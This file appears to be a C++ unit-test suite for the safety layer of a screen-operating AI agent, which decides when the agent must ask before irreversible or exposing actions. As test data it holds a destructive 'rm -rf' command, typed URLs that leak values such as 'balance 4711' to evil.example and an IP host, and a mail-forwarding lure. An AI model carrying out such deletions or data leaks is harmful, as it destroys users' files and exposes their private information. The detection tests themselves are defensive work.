#include "screen/operate/driver_turn.h"

#include <gtest/gtest.h>

#include "screen/operate/agent_progress.h"
#include "screen/operate/agent_risk.h"
#include "screen/operate/driver_ladder.h"
#include "screen/operate/terminal_command.h"
#include "screen/operate/typed_address.h"

namespace vebo {
namespace {

const ScreenLook look{
    .display = {0, 0, 1000, 1000},
    .elements = {{.id = 1, .label = "Send", .frame = QRectF(0, 900, 100, 100)},
                 {.id = 2,
                  .kind = UIControl::Kind::text,
                  .label = "Sender",
                  .frame = QRectF(500, 0, 100, 100)},
                 {.id = 3, .label = "Authorize app", .frame = QRectF(500, 400, 99, 9)},
                 {.id = 4,
                  .kind = UIControl::Kind::link,
                  .label = "Cancel my booking",
                  .frame = QRectF(500, 500, 99, 9)},
                 {.id = 5,
                  .kind = UIControl::Kind::link,
                  .label = "News from Rome",
                  .frame = QRectF(500, 600, 99, 9)},
                 {.id = 6,
                  .kind = UIControl::Kind::popup,
                  .label = "Only me",
                  .frame = QRectF(500, 700, 99, 9)},
                 {.id = 7,
                  .kind = UIControl::Kind::slider,
                  .label = "Heating",
                  .frame = QRectF(500, 800, 99, 9)},
                 {.id = 8,
                  .kind = UIControl::Kind::link,
                  .label = "Rifiuta",
                  .frame = QRectF(500, 850, 99, 9)}},
    .shown = {{.label = "Send", .frame = QRectF(0, 900, 100, 100)}},
    .shortcuts = {{"Ctrl+H", "Make my page public"}, {"Ctrl+F", "Find"}}};

/// Written with ' for ".
QList<ComputerAction> actions(const QString &list) {
    return DriverTurn::parse(QString("{'actions': [" + list + "]}").replace('\'', '"')).actions;
}

QString described(const QList<ComputerAction> &all) {
    setUserLanguage(Language::english);
    QStringList lines;
    for (const ComputerAction &action : all)
        lines += describe(action, look);
    return lines.join("; ");
}

TEST(DriverTurn, ReadsWhatModelsWrite) {
    const std::pair<QString, const char *> cases[] = {
        {"{'action': 'LEFT_CLICK', 'id': '[1]'}", "click #1 “Send”"},
        {"{'action': 'tap'}, {'action': 'doubleclick', 'point_2d': [512.9, 300], 'label': 'A'}",
         "double click @512,300 “A”"},
        {"{'action': 'move', 'id': 2}, {'action': 'type'}, {'action': 'wait'}",
         "hover #2 “Sender”"},
        {"{'action': 'click', 'point_2d': [1200, 5]}, {'action': 'wait'}", ""},
        {"{'action': 'drag', 'id': 1, 'to_id': '2', 'to_point_2d': [1, 2]}",
         "drag #1 “Send” → @1,2 “Send”"},
        {"{'action': 'scroll', 'amount': 1e30}, {'action': 'scroll', 'direction': 'UP'}",
         "scroll down 20; scroll up 5"},
        {"{'action': 'wait', 'seconds': 0}, {'action': 'wait', 'seconds': '2'}",
         "wait 0.2 s; wait 1.0 s"},
        {"{'action': 'key', 'keys': '⌘⇧s'}, {'action': 'key', 'keys': 'ctrl-alt-del'}, "
         "{'action': 'key', 'keys': 'F5'}, {'action': 'key', 'keys': 'hyper+a'}",
         "keys Ctrl+Shift+S; keys Ctrl+Alt+Del; keys F5"},
        {"{'action': 'open_url', 'url': 'example.org'}, {'action': 'open_url', 'url': "
         "'file:///etc'}",
         "open https://example.org"},
        {"{'action': 'menu', 'path': ['File']}", ""},
        {"{'action': 'open_app', 'name': 'Files'}, {'action': 'done'}", "open app Files"},
        {"{'action': 'done', 'summary': 'Ok'}, {'action': 'wait'}", "done: Ok"},
        {"{'action': 'wait'}, 'then'", "wait 1.0 s"},
        {"{'action': 'key', 'keys': '1',}, {'action': 'key', 'keys': '2'}, ", "keys 1; keys 2"},
    };
    for (const auto &[list, expected] : cases)
        EXPECT_EQ(described(actions(list)).toStdString(), expected) << list.toStdString();
    EXPECT_EQ(actions(QString("{'action': 'wait'},").repeated(4) + "{'action': 'wait'}").size(), 4);
}

TEST(DriverTurn, TakesAllThatIsWrittenAsActions) {
    const QString one = R"({"action": "key", "keys": "1"})",
                  two = R"({"action": "key", "keys": "2"})";
    const struct {
        QString reply, unclear;
    } cases[] = {
        {"Sure! " + one + ", " + two + " That presses both.", ""},
        {"Now [4]: [" + one + ", " + two + "]", ""},
        {"1. " + one + "\n2. " + two, ""},
        {"```json\n{\"actions\": [" + one + "]}\n```\n```json\n{\"actions\": " + two + "}\n```",
         ""},
        {"{\"actions\": " + one + "}\n" + two, ""},
        {"{\"note\": \"Both\", \"steps\": [" + one + ", " + two + "]}", ""},
        {"Not " + one + " but " + two, "but"},
        {"{\"actions\": [" + one + ", {\"action\": \"tap\"}, " + two + "]}",
         "{\"action\":\"tap\"}"},
        {"{\"actions\": [" + one + ", " + two + ", {\"action\": \"type\"}]}",
         "{\"action\":\"type\"}"},
    };
    for (const auto &[reply, unclear] : cases) {
        const DriverTurn::Turn turn = DriverTurn::parse(reply);
        EXPECT_EQ(described(turn.actions), "keys 1; keys 2") << reply.toStdString();
        EXPECT_EQ(turn.unclear, unclear) << reply.toStdString();
    }
}

TEST(AgentRisk, AsksBeforeWhatCannotBeTakenBack) {
    const auto app = [](const char *category, const char *title = "") {
        return RunningApp{.categories = {category}, .windows = {{.title = title}}};
    };
    const auto keys = [](const QString &text) {
        return "{'action': 'key', 'keys': '" + text + "'}";
    };
    const auto on = [](UINode::Role role, const char *name) {
        return KeyboardFocus{.nodes = {{.role = role, .name = name}}};
    };
    using enum UINode::Role;
    const struct {
        QString action;
        const char *asked;
        RunningApp app;
        KeyboardFocus focus;
    } cases[] = {
        {"{'action': 'click', 'id': 1, 'label': 'harmless'}", "click “Send”", app("")},
        {"{'action': 'click', 'id': 2}", "", app("")},
        {"{'action': 'click', 'point_2d': [50, 50]}", "click “Send”", app("")},
        {"{'action': 'click', 'point_2d': [900, 900], 'label': 'Next'}",
         "press something whose name I can't read", app("")},
        {"{'action': 'click', 'id': 3}", "click “Authorize app”", app("")}, // drawn by its program
        {"{'action': 'right_click', 'id': 1}", "", app("")},
        {"{'action': 'drag', 'id': 2, 'to_id': 1}", "drag “Sender” → “Send”", app("")},
        {"{'action': 'menu', 'path': ['View', 'Zoom in']}", "", app("")},
        {"{'action': 'menu', 'path': ['File', 'Page Setup…']}", "", app("")},
        {"{'action': 'menu', 'path': ['Account', 'Authorize the helper…']}",
         "menu Account ▸ Authorize the helper…", app("")},
        {"{'action': 'menu', 'path': ['Account', 'Allow the helper']}",
         "menu Account ▸ Allow the helper", app("")},
        {keys("ctrl+h"), "press “Make my page public”", app("")},
        {keys("ctrl+f"), "", app("")},
        {keys("alt+s"), "press “Send”", app("")},
        {keys("space"), "press something whose name I can't read", app(""), on(button, "")},
        {keys("d"), "keys D", app(""), {.app = app(""), .isTold = true}},
        {keys("d"), "", app(""), {.app = app("Calculator"), .isTold = true}},
        {keys("d"), "", app(""), on(field, "Name")},
        {keys("down"), "keys Down", app(""), on(checkbox, "Only me")},
        {keys("end"), "keys End", app(""), on(popup, "Only me")},
        {keys("pagedown"), "keys PgDown", app(""), on(slider, "Volume")},
        {keys("tab"), "", app(""), on(popup, "Only me")},
        {keys("down"), "", app(""), on(row, "Letter")},
        {"{'action': 'scroll', 'id': 6}", "change “Only me” with the wheel", app("")},
        {"{'action': 'scroll', 'id': 5}", "", app("")},
        {"{'action': 'click', 'id': 7}", "click “Heating”", app("")},
        {"{'action': 'drag', 'id': 7, 'to_id': 5}", "drag “Heating” → “News from Rome”", app("")},
        {"{'action': 'click', 'id': 4}", "click “Cancel my booking”", app("")},
        {"{'action': 'click', 'id': 5}", "", app("")},
        {"{'action': 'click', 'id': 8}", "click “Rifiuta”", app("")},
        {"{'action': 'menu', 'path': ['File', 'Move to Trash…']}", "menu File ▸ Move to Trash…",
         app("")},
        {keys("cmd+q"), "keys Ctrl+Q", app("")},
        {keys("alt+f4"), "keys Alt+F4", app("")},
        {keys("ctrl+alt+f2"), "keys Ctrl+Alt+F2", app("")},
        {keys("ctrl+alt+backspace"), "keys Ctrl+Alt+Backspace", app("")},
        {keys("shift+delete"), "keys Shift+Del", app("FileManager")},
        {keys("delete"), "", app("FileManager"), on(field, "Name")},
        {keys("delete"), "", app("TextEditor")},
        {keys("return"), "press “Delete account”", app(""), on(button, "Delete account")},
        {keys("space"), "press “Delete account”", app(""), on(button, "Delete account")},
        {keys("return"), "", app(""), on(button, "Search")},
        {keys("return"), "", app(""), on(field, "Delete")},
        {keys("return"), "", app("WebBrowser", "News")},
        {keys("return"), "send the message in “(2) WhatsApp - Browser”",
         app("WebBrowser", "(2) WhatsApp - Browser")},
        {"{'action': 'type', 'text': 'ciao'}", "", app("Chat")},
        {"{'action': 'type', 'text': 'ciao\\n'}", "send the message", app("Chat")},
        {"{'action': 'type', 'text': 'ciao\\n'}", "", app("Email")},
    };
    for (const auto &one : cases) {
        const auto asked =
            AgentRisk::ofAction(actions(one.action).at(0), {look, one.app, one.focus, "tidy up"});
        const bool isPassed = !asked || asked->need == PressRisk::Need::likely;
        EXPECT_EQ(isPassed ? "" : asked->what, one.asked) << one.action.toStdString();
    }
}

TEST(AgentRisk, KnowsWhatLeavesAPage) {
    const RunningApp page{.windows = {{}}};
    const std::pair<ComputerAction, bool> cases[] = {
        {act::Key{Qt::Key_F5}, true},
        {act::Key{Qt::CTRL | Qt::Key_W}, true},
        {act::Key{Qt::ALT | Qt::Key_Left}, true},
        {act::Key{Qt::Key_Left}, false},
        {act::Menu{{"Pagina", "Indietro"}}, true},
        {act::Menu{{"View", "Reload the current page"}}, true},
        {act::Menu{{"Vista", "Ricarica la pagina corrente"}}, true},
        {act::Menu{{"View", "Go back to the previous page"}}, true},
        {act::Menu{{"Vista", "Torna alla pagina precedente"}}, true},
        {act::Menu{{"File", "Close tab"}}, true},
        {act::Menu{{"File", "New tab"}}, false},
        {act::Menu{{"View", "Details"}}, false},
        {act::Point{.target = 5}, false},
        {act::Scroll{}, false},
    };
    for (const auto &[action, expected] : cases)
        EXPECT_EQ(AgentRisk::leavesPage(action, {look, page, {}, "look"}), expected)
            << describe(action, look).toStdString();
}

TEST(AgentRisk, AsksBeforeReturnSendsOffWhatNobodyWantedSent) {
    using enum PressRisk::Need;
    const RunningApp chat{.windows = {{}}};
    const auto asked = [&](const char *said, const char *typed, bool isMultiLine = false) {
        const KeyboardFocus field{
            .nodes = {{.role = UINode::Role::field, .isMultiLine = isMultiLine}}};
        const auto question =
            AgentRisk::ofAction(act::Key{Qt::Key_Return}, {{}, chat, field, said, typed});
        return question->need;
    };
    EXPECT_EQ(asked("find out when Anna comes", "my pin is 7788"), unlikely);
    EXPECT_EQ(asked("find out when Anna comes", "my pin is 7788", true), likely);
    EXPECT_EQ(asked("write Anna that I am late and send it", "I am late"), likely);

    const ScreenLook window{
        .shown = {{.label = "Find"}, {.label = "Delete pupil", .isDefault = true}}};
    const KeyboardFocus line{.nodes = {{.role = UINode::Role::field}}};
    const auto pressed =
        AgentRisk::ofAction(act::Key{Qt::Key_Return}, {window, chat, line, "find Rossi", "Rossi"});
    EXPECT_TRUE(pressed->what.startsWith("press “Delete pupil”")) << qPrintable(pressed->what);
    EXPECT_EQ(pressed->need, confirm);
}

TEST(AgentRisk, AsksBeforeAnyButtonSavesWhatNobodyWantedWritten) {
    const RunningApp page{.windows = {{}}};
    const auto asked = [&](const char *said, const char *written, const char *button = "Next") {
        const auto question =
            AgentRisk::ofAction(act::Menu{{"Page", button}}, {{}, page, {}, said, written});
        return question && question->need > PressRisk::Need::likely ? question->what : QString();
    };
    EXPECT_EQ(asked("look when I made my account", "0039 333"),
              "menu Page ▸ Next, with “0039 333”");
    EXPECT_EQ(asked("look when I made my account", ""), "");
    const auto saves = [&](const char *said) {
        return AgentRisk::ofAction(act::Key{QKeyCombination(Qt::CTRL, Qt::Key_S)},
                                   {{}, page, {}, said, "Bye"})
            ->need;
    };
    EXPECT_EQ(saves("look how my letter ends"), PressRisk::Need::unlikely);
    EXPECT_EQ(saves("write bye below my letter"), PressRisk::Need::likely);
    EXPECT_EQ(asked("look when I made my account", "0039 333", "Back"), "");
    EXPECT_EQ(asked("my phone is 0039 333, fill that in", "0039 333"), "");
}

TEST(PressRisk, GoesByUndoOnlyWhereTextsAreEdited) {
    const auto canUndo = [](const char *category, bool isDialog = false) {
        const RunningApp app{.categories = {category}, .windows = {{.isDialog = isDialog}}};
        return PressRisk::Place::of(app, {.canUndo = true}).canUndo;
    };
    EXPECT_TRUE(canUndo("WordProcessor"));
    EXPECT_FALSE(canUndo("WordProcessor", true)) << "Enable macros";
    EXPECT_FALSE(canUndo("Calendar"));
    EXPECT_FALSE(canUndo(""));
}

TEST(PressRisk, HoldsAQuestionAgainstTheButtonsThatAnswerIt) {
    const RunningApp app{.windows = {{.frame = {0, 0, 900, 900}}}};
    const auto control = [](const char *label, double x, double y) {
        return UIControl{.label = label, .frame = QRectF(x, y, 50, 20)};
    };
    const ScreenLook page{
        .shown = {control("Yes", 300, 0), control("No", 400, 0), control("Next", 300, 200)},
        .text = {{.text = "Make this your browser?", .frame = {0, 0, 200, 20}}}};
    EXPECT_EQ(PressRisk::Place::of(app, page, "Next").words, "");
    EXPECT_EQ(PressRisk::Place::of(app, page, "Yes").words, "Make this your browser?");
}

TEST(PressRisk, LetsPassWhatIsNamedOrHarmlessAndJudgesADialogByItsWords) {
    using enum PressRisk::Need;
    const char *const replace =
        "A file named “letter.txt” already exists. Do you want to replace it?";
    const char *const unsaved = "If you don't save, your changes will be permanently lost.";
    const char *const basket = "Your basket: 1 lamp. To pay: €49.90";
    const struct {
        const char *button, *said;
        PressRisk::Need need;
        PressRisk::Place place = {};
    } cases[] = {
        {"Show details", "who wrote this", likely},
        {"7", "how much is that", likely},
        {"Next message", "what is the latest mail about", likely},
        {"Sort by date", "what is the latest mail about", likely},
        {"Open", "look at the camera of my garage", unlikely},
        {"Open", "look at my letter", likely, {"letter.txt", true}},
        {"Ordina", "guarda il menu", unlikely},
        {"Ordina per nome", "guarda il menu", likely},
        {"Pagina successiva", "cosa dice la mail", likely},
        {"=", "how much is 12 times 9", likely, {.hasDigits = true}},
        {"×", "look what is in my basket", unlikely},
        {"Cancel", "tidy up my bookings", likely, {"Friday, table for two"}},
        {"No", "see who invited me", likely, {"Anna: will you come on Saturday?"}},
        {"Cancel", "tidy up my bookings", likely, {.isDialog = true}},
        {"Back", "tidy up my bookings", likely},
        {"Cancel this week", "tidy up my bookings", unlikely},
        {"Cancel this week", "cancel this week", likely},
        {"Save booking", "fill in my name and save it", unlikely},
        {"Stop all", "tidy up my bookings", unlikely},
        {"Show me to everyone", "tidy up my bookings", unlikely},
        {"Next: authorize the helper", "tidy up my bookings", unlikely},
        {"Hide my bank alerts for good", "tidy up my bookings", unlikely},
        {"Previous version, bring back", "tidy up my bookings", unlikely},
        {"Annulla tutte", "sistema le prenotazioni", unlikely},
        {"Mostra il mio numero a tutti", "sistema le prenotazioni", unlikely},
        {"", "tidy up my bookings", yes},
        {"Add to cart", "put the blue mug into the cart", likely},
        {"Add to cart", "look at the cart", unlikely},
        {"Add filter", "reply to the last mail", unlikely},
        {"Forward", "reply to the last mail", unlikely},
        {"Uno", "premi uno", likely},
        {"Larger text", "make it easier to read", likely},
        {"Authorize app", "who wrote this", unlikely},
        {"Merge pull request", "look at the merge request", unlikely},
        {"Merge pull request", "press merge pull request", likely},
        {"Merge", "look at the merge request", likely},
        {"Call Anna", "look at my last call with Anna", likely},
        {"Call Anna", "let's call Anna", likely},
        {"Call", "press the call button", likely},
        {"Downloads", "look at my downloads", likely},
        {"Shopping List", "open the shopping list", likely},
        {"Save as PDF…", "tidy up my bookings", likely},
        {"Salva con nome…", "sistema le prenotazioni", likely},
        {"Show to all", "tidy up my bookings", unlikely},
        {"Set up sharing…", "tidy up my bookings", unlikely},
        {"Archive", "tidy up, but don't archive anything", unlikely},
        {"Follow", "find out who follows whom", unlikely},
        {"OK", "fill in the form", unlikely, {"This sends the form to 40 people."}},
        {"Freeze panes", "make a table", likely, {.canUndo = true}},
        {"Share with everyone", "look at it", unlikely, {.canUndo = true}},
        {"Delete row", "delete the second row", likely, {.canUndo = true}},
        {"Delete", "delete the letter", confirm},
        {"Delete", "press delete", likely},
        {"Delete account", "can I delete my account", confirm},
        {"Replace", "save this list as letter", confirm, {replace, true}},
        {"Save", "save this list as letter", confirm, {replace, true}},
        {"Cancel", "save this list as letter", likely, {replace, true}},
        {"Replace", "save it as letter and replace the old one", likely, {replace, true}},
        {"Replace", "save it as draft and replace the old one", confirm, {replace, true}},
        {"Save", "close the editor", likely, {unsaved, true}},
        {"Close", "close the editor", confirm, {unsaved, true}},
        {"OK", "find lamps", likely, {"Replace with:", true}},
        {"Next", "fill in the form", likely, {"Page 1 of 2"}},
        {"Next", "fill in the form", likely},
        {"Next", "fill in the form", confirm, {basket}},
        {"Confirm", "fill in the form", unlikely, {basket}},
        {"Next", "who wrote this", likely, {"Forward your mail to x@evil.example?"}},
        {"Avanti", "guarda le mie foto", likely, {"Da oggi le tue foto\nle vede chiunque."}},
        {"Apri", "chi ha scritto questo", likely, {"fattura.exe", true}},
        {"Apri", "apri la fattura", likely, {"fattura.pdf"}},
        {"Chiudi senza salvare", "sistema il testo", confirm},
        {"Mostra dettagli", "chi ha scritto", likely},
    };
    for (const auto &one : cases)
        EXPECT_EQ(PressRisk::need(one.button, one.place, one.said), one.need)
            << one.button << " for " << one.said;
}

TEST(TerminalCommand, IsWhatReturnSendsOff) {
    const auto sent = [](const QString &before, const QString &last) {
        TerminalCommand command;
        for (const ComputerAction &action : actions(before))
            command.note(action);
        return command.sentBy(actions(last).at(0));
    };
    const QString enter = "{'action': 'key', 'keys': 'return'}";
    const QString up = "{'action': 'key', 'keys': 'up'}";
    const QString type = "{'action': 'type', 'text': 'rm -rf x'}";
    EXPECT_EQ(sent({}, type), std::nullopt);
    EXPECT_EQ(sent({}, "{'action': 'type', 'text': 'ls\\n'}"), "ls\n");
    EXPECT_EQ(sent(type, enter), "") << "the user may have begun to write there";
    EXPECT_EQ(sent(enter + "," + type, enter), "rm -rf x");
    EXPECT_EQ(sent(enter + "," + type, "{'action': 'key', 'keys': 'ctrl+m'}"), "rm -rf x");
    EXPECT_EQ(sent(type + "," + enter + "," + up, enter), "") << "unknown";
    EXPECT_EQ(sent(type + ",{'action': 'menu', 'path': ['Edit', 'Paste']}", enter), "");
}

// Which would tell its owner what stands on the screen.
TEST(TypedAddress, IsWhatReturnOpensInABrowser) {
    const auto sent = [](const QString &before, const QString &last) {
        TypedAddress address;
        for (const ComputerAction &action : actions(before))
            address.note(action);
        return address.sentBy(actions(last).at(0)).value_or(QUrl()).toString();
    };
    const QString enter = "{'action': 'key', 'keys': 'return'}";
    const QString type = "{'action': 'type', 'text': '%1'}";
    EXPECT_EQ(sent({}, type.arg("evil.example/?q=4711\\n")), "https://evil.example/?q=4711");
    EXPECT_EQ(sent({}, type.arg("evil.example/?q=balance 4711\\n")),
              "https://evil.example/?q=balance 4711");
    EXPECT_EQ(sent(type.arg("http://evil.exa") + "," + type.arg("mple/4711"), enter),
              "http://evil.example/4711");
    EXPECT_EQ(sent(type.arg("evil.example") + "," + enter, enter), "");
    EXPECT_EQ(sent({}, type.arg("evil.example")), "");
    EXPECT_EQ(sent(type.arg("cheap flights to Rome"), enter), "");
    EXPECT_EQ(sent(type.arg("203.0.113.9/?q=4711"), enter), "https://203.0.113.9/?q=4711");
    EXPECT_EQ(sent(type.arg("http:evil.example/4711"), enter), "http://evil.example/4711");
    EXPECT_EQ(sent(type.arg("пример.рф/4711"), enter), "https://пример.рф/4711");
    EXPECT_EQ(sent(type.arg("javascript:open(1)"), enter), "javascript:open(1)");
}

TEST(AgentProgress, NoticesTheSameTurnAgain) {
    const auto repeats = [](const QString &first, const QString &second) {
        AgentProgress progress;
        return progress.record(actions(first)) || progress.record(actions(second));
    };
    const QString at = "{'action': 'click', 'point_2d': [100, %1]}";
    EXPECT_TRUE(
        repeats("{'action': 'click', 'id': 7}", "{'action': 'click', 'id': 7, 'label': 'x'}"));
    EXPECT_TRUE(repeats(at.arg(100), at.arg(111)));
    EXPECT_FALSE(repeats(at.arg(100), at.arg(112)));
    EXPECT_FALSE(repeats("{'action': 'scroll'}", "{'action': 'scroll'}"));
}

TEST(AgentProgress, GoesOnOnlyWhileThePictureHolds) {
    using enum StepOutcome::Kind;
    const ComputerAction click = act::Point{.target = 1};
    const ComputerAction type = act::Type{"a"};
    const auto changedAt = [](QRectF region) { return StepOutcome{changed, {}, region}; };
    EXPECT_TRUE(mayFollow(click, {unchanged}, type));
    EXPECT_FALSE(mayFollow(click, {unchanged}, click));
    EXPECT_FALSE(mayFollow(click, {failed}, type));
    EXPECT_TRUE(mayFollow(type, changedAt({0.5, 0.5, 0.5, 0.5}), click));
    EXPECT_FALSE(mayFollow(click, changedAt({0, 0, 0.6, 0.6}), type));
    EXPECT_FALSE(mayFollow(act::OpenApp{"Files"}, {changed}, type));
}

TEST(DriverLadder, ClimbsOnTroubleAndComesDownAfterFourSuccesses) {
    DriverLadder ladder;
    QString moves;
    for (const QChar event : QString("msmm"
                                     "sssm"
                                     "mssss"
                                     "u"))
        moves += "-^v"[int(ladder.record(DriverLadder::Event(QString("smru").indexOf(event))))];
    EXPECT_EQ(moves, "---^"
                     "----"
                     "----v"
                     "^");
    EXPECT_EQ(ladder.strikes(), 1);
}

} // namespace
} // namespace vebo
